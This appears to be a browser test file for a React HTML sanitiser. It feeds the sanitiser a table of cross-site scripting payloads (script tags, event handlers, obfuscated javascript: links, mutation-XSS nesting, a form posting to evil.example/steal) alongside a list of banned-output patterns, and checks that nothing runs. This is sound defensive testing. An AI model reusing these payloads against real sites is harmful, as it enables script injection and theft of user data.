/*
 * Checks the sanitiser on its returned nodes, written out as text, and SafeHtml as drawn in the
 * page. Hostile markup goes through both, since clean-looking text does not prove that nothing
 * runs: each planted script would leave its name on window.__ran. The other groups check that
 * ordinary notice content survives, that relative addresses resolve only against a given base, and
 * that the drawn box keeps its layout and link taps to itself.
 */
import { afterEach, describe, expect, test } from 'vitest';
import { render } from 'vitest-browser-react';
import { SafeHtml, sanitizeHtml } from './SafeHtml';

type Probe = typeof window & { __ran?: string[] };
const probe = window as Probe;
// Without this, a script that ran in one case would also fail the cases after it.
afterEach(() => {
  delete probe.__ran;
});

/**
 * The script to plant, which records its name when it runs. It uses single quotes only, so it fits
 * inside a double-quoted attribute.
 */
const RUN = (name: string) => `(window.__ran=window.__ran||[]).push('${name}')`;

/**
 * Appending moves the nodes out of the fragment, so a fragment can be written out only once. The
 * box is never attached to the page.
 */
function serialise(fragment: DocumentFragment): string {
  const box = document.createElement('div');
  box.append(fragment);
  return box.innerHTML;
}

// What no sanitised output may hold, whatever came in.
const NEVER = [
  /<script/i, /\son[a-z]+\s*=/i, /javascript:/i, /vbscript:/i, /<iframe/i, /<frame/i, /<object/i, /<embed/i,
  /<form/i, /<input/i, /<button/i, /<style/i, /<link/i, /<base/i, /<meta/i, /<svg/i, /<math/i,
  /position:\s*(fixed|sticky)/i, /url\(/i, /srcset/i, /data:/i,
];

describe('sanitizeHtml with hostile markup', () => {
  // Each row is a name and the markup. The rows have no expected output, because harmless remains
  // such as text or an empty link are allowed; only the NEVER patterns and a script that runs
  // count as failures.
  test.each<[string, string]>([
    ['script element', `<p>公告</p><script>${RUN('script')}</script>`],
    ['script in upper case, split', `<SCRIPT>${RUN('script2')}</SCRIPT><scr<script>ipt>${RUN('x')}</script>`],
    ['img onerror', `<img src="x" onerror="${RUN('onerror')}">`],
    ['body onload', `<body onload="${RUN('onload')}"><p>正文</p></body>`],
    ['javascript: link', `<a href="javascript:${RUN('js-link')}">点我</a>`],
    ['javascript: link with entities and spaces', `<a href=" &#106;avascript:${RUN('js2')}">点我</a>`],
    ['vbscript and data links', `<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>`],
    ['iframe', `<iframe src="https://evil.example/" onload="${RUN('iframe')}"></iframe>`],
    ['iframe srcdoc', `<iframe srcdoc="<script>parent.${RUN('srcdoc')}</script>"></iframe>`],
    ['object and embed', `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">`],
    ['form posting away', `<form action="https://evil.example/steal"><input name="pw"><button formaction="https://evil.example">提交</button></form>`],
    ['style element', `<style>body{display:none}*{background:url(https://evil.example/t.png)}</style><p>正文</p>`],
    ['base element', `<base href="https://evil.example/"><a href="/x">x</a>`],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
    ['link stylesheet', `<link rel="stylesheet" href="https://evil.example/x.css">`],
    ['position:fixed overlay', `<div style="position:fixed;inset:0;z-index:99999;background:red">中奖了</div>`],
    ['sticky and a loading background', `<div style="position:sticky;top:0;background-image:url(https://evil.example/t.png)">x</div>`],
    ['svg script', `<svg><script>${RUN('svg-script')}</script></svg>`],
    ['svg onload', `<svg onload="${RUN('svg-onload')}"><circle r="5"/></svg>`],
    ['svg use of an outside sheet', `<svg><use href="https://evil.example/x.svg#a"/></svg>`],
    ['math with a link', `<math><mtext><a href="javascript:${RUN('math')}">x</a></mtext></math>`],
    ['mutation-style nesting', `<noscript><p title="</noscript><img src=x onerror=${RUN('mxss')}>"></noscript>`],
    ['data: and relative images', `<img src="data:image/svg+xml,<svg onload=alert(1)>"><img src="/app/secret.png">`],
    ['srcset', `<img src="https://img.example.com/a.png" srcset="javascript:alert(1) 1x">`],
    ['video poster and audio', `<video poster="https://evil.example/p.png"><source src="x"></video><audio src="x" autoplay>`],
  ])('%s', async (_name, html) => {
    const out = serialise(sanitizeHtml(html));
    for (const banned of NEVER) expect(out).not.toMatch(banned);
    // Drawn in the page, nothing of it runs either.
    await render(<SafeHtml html={html} />);
    // Load and error events fire some time after the nodes are inserted, so the probe is read only
    // after a short wait.
    await new Promise((r) => setTimeout(r, 50));
    // The first planted script to run would create the array, so undefined means that none did.
    expect(probe.__ran).toBeUndefined();
  });

  // Ids and names that are kept get the prefix "user-content-", so "location" cannot become a
  // property of window or document. The pattern looks for the bare names between quotes and so
  // lets the prefixed ones pass.
  test('named ids cannot shadow the app globals', () => {
    const out = serialise(sanitizeHtml('<img name="cookie" id="location"><form id="x"></form><a id="alert">x</a>'));
    expect(out).not.toMatch(/(id|name)="(cookie|location|alert)"/);
  });
});

describe('sanitizeHtml keeps what a notice is made of', () => {
  // The last column need only occur in the output, because the hook adds attributes of its own:
  // referrerpolicy and loading on pictures, rel on links. In the colour row the position is
  // removed and the rest of the style stays.
  test.each<[string, string, string]>([
    ['paragraphs and emphasis', '<p>尊敬的合伙人：<strong>重要</strong><em>提示</em></p>', '<p>尊敬的合伙人：<strong>重要</strong><em>提示</em></p>'],
    ['lists and tables', '<ul><li>一</li></ul><table><tbody><tr><td>费率</td></tr></tbody></table>', '<ul><li>一</li></ul><table><tbody><tr><td>费率</td></tr></tbody></table>'],
    ['a harmless inline colour, without the lifted position', '<span style="color: rgb(232, 36, 5); position: fixed">红字</span>', 'style="color: rgb(232, 36, 5);"'],
    ['an https picture, without referrer', '<img src="https://img.example.com/n.png" alt="图">', 'src="https://img.example.com/n.png"'],
    ['an http link, kept as a link', '<a href="http://www.example.com/">官网</a>', 'href="http://www.example.com/"'],
  ])('%s', (_name, html, expected) => {
    expect(serialise(sanitizeHtml(html))).toContain(expected);
  });

  // What is not a string, or is empty, gives an empty fragment before the purifier is called; an
  // object is not turned into text.
  test.each<[string, unknown]>([
    ['empty text', ''],
    ['a number', 5],
    ['nothing', null],
    ['an object', { html: '<b>x</b>' }],
  ])('%s gives nothing', (_name, html) => {
    expect(serialise(sanitizeHtml(html))).toBe('');
  });
});

describe('sanitizeHtml with the address the HTML came from', () => {
  // The file name matters for resolving: "../img/p.png" starts from /ads/ and climbs to
  // /img/p.png, while "/detail?id=3" replaces the whole path.
  const BASE = 'https://h5.example.com/ads/promo.html';
  // Where a picture's address is dropped, '<img referrerpolicy' is expected: with src gone, the
  // attribute added by the hook comes straight after the tag name. The file: base counts as no
  // base at all, so its relative picture is dropped as well.
  test.each<[string, string, string | undefined, string]>([
    ['a relative picture resolves against it', '<img src="../img/p.png">', BASE, 'src="https://h5.example.com/img/p.png"'],
    ['a root-relative link too', '<a href="/detail?id=3">详情</a>', BASE, 'href="https://h5.example.com/detail?id=3"'],
    ['an absolute address stays itself', '<img src="https://cdn.example.com/a.png">', BASE, 'src="https://cdn.example.com/a.png"'],
    ['a script address is still dropped', '<a href="javascript:alert(1)">x</a>', BASE, '<a>x</a>'],
    ['a data picture is still dropped', '<img src="data:image/png;base64,AAAA">', BASE, '<img referrerpolicy'],
    ['without it a relative picture is dropped', '<img src="../img/p.png">', undefined, '<img referrerpolicy'],
    ['a base that is no web address resolves nothing', '<img src="p.png">', 'file:///sdcard/', '<img referrerpolicy'],
  ])('%s', (_name, html, base, expected) => {
    const out = serialise(sanitizeHtml(html, base));
    expect(out).toContain(expected);
    expect(out).not.toMatch(/javascript:|data:/);
  });

  // The base is kept in a module variable during a call and reset at its end. A second call
  // without a base would give the picture an address if the first one's were still there.
  test('the address holds for that HTML only', () => {
    sanitizeHtml('<p>x</p>', BASE);
    expect(serialise(sanitizeHtml('<img src="p.png">'))).not.toContain('src=');
  });
});

describe('SafeHtml in the page', () => {
  // Tries three ways out of the box: a fixed overlay, whose position is stripped, and a huge
  // absolute block and a negative margin, which pass the sanitiser and have to be contained by the
  // box's own layout.
  test('nothing inside can cover what lies outside its box', async () => {
    const html =
      '<div style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999;background:red">遮罩</div>' +
      '<div style="position:absolute;top:-2000px;left:-2000px;width:5000px;height:5000px;background:red">大块</div>' +
      '<div style="margin-top:-3000px;height:10px">上移</div>';
    const view = await render(
      <div>
        <div data-testid="above" style={{ height: 100 }}>
          标题
        </div>
        <SafeHtml html={html} />
      </div>,
    );
    const above = view.container.querySelector('[data-testid="above"]') as HTMLElement;
    const rect = above.getBoundingClientRect();
    // elementFromPoint gives the topmost element there, so anything drawn over the heading would
    // be returned in its place.
    expect(document.elementFromPoint(rect.left + 5, rect.top + 5)).toBe(above);
    const box = view.container.querySelector('.safe-html') as HTMLElement;
    // The first child is the former overlay. Were it still fixed to the window, it would reach
    // this point near the bottom left corner.
    expect(document.elementFromPoint(5, window.innerHeight - 5)).not.toBe(box.firstElementChild);
  });

  test('a tap on a link does not navigate away', async () => {
    const view = await render(<SafeHtml html={'<p><a href="https://evil.example/"><b>查看详情</b></a></p>'} />);
    // The tap lands on the <b> inside the link, so the handler has to look upwards for the
    // enclosing link.
    const inner = view.container.querySelector('b') as HTMLElement;
    // dispatchEvent returns false when a handler has called preventDefault, which is what keeps
    // the browser from following the link.
    const followed = inner.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    expect(followed).toBe(false);
    expect(location.href).not.toContain('evil.example');
  });

  // usemap already uses the prefixed name that the map would get, so picture and map would still
  // belong together if both were let through.
  test('an image map is no way out: its areas are gone', async () => {
    const view = await render(
      <SafeHtml
        html={
          '<map name="m"><area shape="rect" coords="0,0,300,300" href="https://evil.example/"><area href="/home"></map>' +
          '<img usemap="#user-content-m" src="https://img.example.com/a.png" width="300" height="300">'
        }
      />,
    );
    expect(view.container.querySelector('area, map, [usemap]')).toBeNull();
    expect(view.container.querySelector('img')?.getAttribute('src')).toBe('https://img.example.com/a.png');
  });

  test('new html replaces the old', async () => {
    const view = await render(<SafeHtml html="<p>一</p>" />);
    await view.rerender(<SafeHtml html="<p>二</p>" />);
    // Comparing the whole content shows that the old paragraph was replaced, not added to.
    expect(view.container.querySelector('.safe-html')!.innerHTML).toBe('<p>二</p>');
  });
});
